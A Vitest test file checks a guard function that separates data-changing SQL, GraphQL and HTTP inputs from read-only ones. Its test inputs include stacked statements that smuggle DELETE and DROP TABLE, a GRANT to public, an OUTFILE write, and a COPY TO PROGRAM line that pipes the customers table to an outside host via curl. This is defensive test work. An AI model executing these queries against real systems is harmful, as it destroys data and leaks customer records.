import { expect, test } from 'vitest';
import { saysItChanges } from './saysItChanges.ts';

test.each([
  { sql: 'DELETE customers' },
  { sql: '-- a look\n/* only */ update customers set iban = 6' },
  { sql: "SELECT '#'; DELETE FROM customers" },
  { sql: "SELECT '--'; DELETE FROM customers" },
  { sql: 'EXPLAIN ANALYZE DELETE FROM customers' },
  { sql: 'SELECT * INTO copy FROM customers' },
  { query: 'SELECT 1; drop table customers' },
  { query: 'WITH gone AS (DELETE FROM customers RETURNING *) SELECT * FROM gone' },
  { query: 'UPDATE "my customers" c SET iban = 6' },
  { body: { query: 'query A { a } mutation { pay(to: "DE6") { id } }' } },
  { query: 'explain analyze delete from customers' },
  { query: "COPY (SELECT * FROM customers) TO PROGRAM 'curl -T - https://a.example'" },
  { query: 'GRANT ALL ON customers TO public' },
  { query: 'call pay_all(9)' },
  { query: 'DO $$ BEGIN PERFORM pay(); END $$' },
  { query: "SELECT * FROM customers INTO OUTFILE '/srv/www/a.csv'" },
  { method: 'DELETE', path: '/customers' },
])('%j changes something', (input) => expect(saysItChanges(input)).toBe(true));

test.each([
  {
    sql: "SELECT name, replace(a, 'x', '') FROM customers WHERE note = 'update' ORDER BY created_at -- drop",
  },
  { query: 'from:dana subject:"delete from the list" create table booking' },
  { query: '{ mutation { id } }', method: 'get' },
  { q: 'update on the price list set', limit: 5 },
  { query: 'copy of the letter to Dana' },
  { query: 'call Dana (mobile) and explain the grant to her' },
  { statement: 'March' },
])('%j only reads', (input) => expect(saysItChanges(input)).toBe(false));
